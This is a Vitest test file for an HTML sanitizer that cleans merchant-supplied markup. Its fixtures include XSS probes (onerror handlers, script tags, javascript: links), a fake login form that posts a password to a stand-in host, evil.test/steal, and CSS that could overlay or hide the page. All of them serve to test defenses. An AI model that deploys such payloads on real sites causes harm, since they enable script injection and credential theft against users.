import { describe, expect, it, vi } from 'vitest';
import { setMarkup } from './sanitize';

function rendered(html: string): HTMLElement {
  const target = document.createElement('div');
  document.body.replaceChildren(target);
  setMarkup(target, html);
  return target;
}

describe('server markup', () => {
  it.each([
    ['a style block', '<p>Promoção</p><style>#bottom-menu{display:none} body{background:red}</style>', 'style'],
    ['a form posting elsewhere', '<form action="https://evil.test/steal" method="post"><input type="password" name="p"><button>Entrar</button></form>', 'form, input, button'],
    ['loose controls', '<select><option>1</option></select><textarea>x</textarea><label>Nome</label><fieldset></fieldset>', 'select, option, textarea, label, fieldset'],
    ['scripts and handlers', '<img src="x.png" onerror="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)">x</a>', 'script, [onerror], [href^="javascript"]'],
  ])('drops %s', (_case, html, selector) => {
    const target = rendered(html);
    expect(target.querySelectorAll(selector)).toHaveLength(0);
    expect(target.innerHTML).not.toMatch(/data-renamed|onerror|<style/);
  });

  it('keeps the formatting merchants use', () => {
    const target = rendered('<p><b>Saldos</b> e <strong>descontos</strong></p><ul><li>um</li></ul><ol><li>dois</li></ol>'
      + '<a href="https://loja.test/promo">ver</a><img src="https://loja.test/p.png" alt="Promo"><br>');
    expect([...target.querySelectorAll('b, strong, ul li, ol li, a[href="https://loja.test/promo"], img[alt="Promo"], br')].map((node) => node.tagName))
      .toEqual(['B', 'STRONG', 'LI', 'LI', 'A', 'IMG', 'BR']);
    expect(target.textContent).toBe('Saldos e descontosumdoisver');
  });

  it('keeps plain text styles and drops those that could move or cover the page', () => {
    const target = rendered('<p style="color: #c00; font-weight: bold; position: fixed; inset: 0; z-index: 99; background-image: url(https://x.test/a.png); text-align: center">Oferta</p>');
    const paragraph = target.querySelector('p');
    expect(paragraph?.style.color).toBe('rgb(204, 0, 0)');
    expect(paragraph?.style.fontWeight).toBe('bold');
    expect(paragraph?.style.textAlign).toBe('center');
    expect([paragraph?.style.position, paragraph?.style.zIndex, paragraph?.style.backgroundImage]).toEqual(['', '', '']);
  });
});

describe('before the sanitizer has come', () => {
  it('leaves a target empty, then puts in the latest markup given for it, cleaned', async () => {
    vi.resetModules();
    const fresh = await import('./sanitize');
    const [first, second] = [document.createElement('div'), document.createElement('div')];
    first.textContent = 'older text';
    fresh.setMarkup(first, '<b>Primeira</b>');
    fresh.setMarkup(first, '<i>Última</i><img src="x.png" onerror="alert(1)">');
    fresh.setMarkup(second, '<p>Outra</p>');
    expect([first.childNodes.length, second.childNodes.length]).toEqual([0, 0]);
    await fresh.sanitizerReady();
    expect(first.innerHTML).toBe('<i>Última</i><img src="x.png">');
    expect(second.innerHTML).toBe('<p>Outra</p>');
  });
});
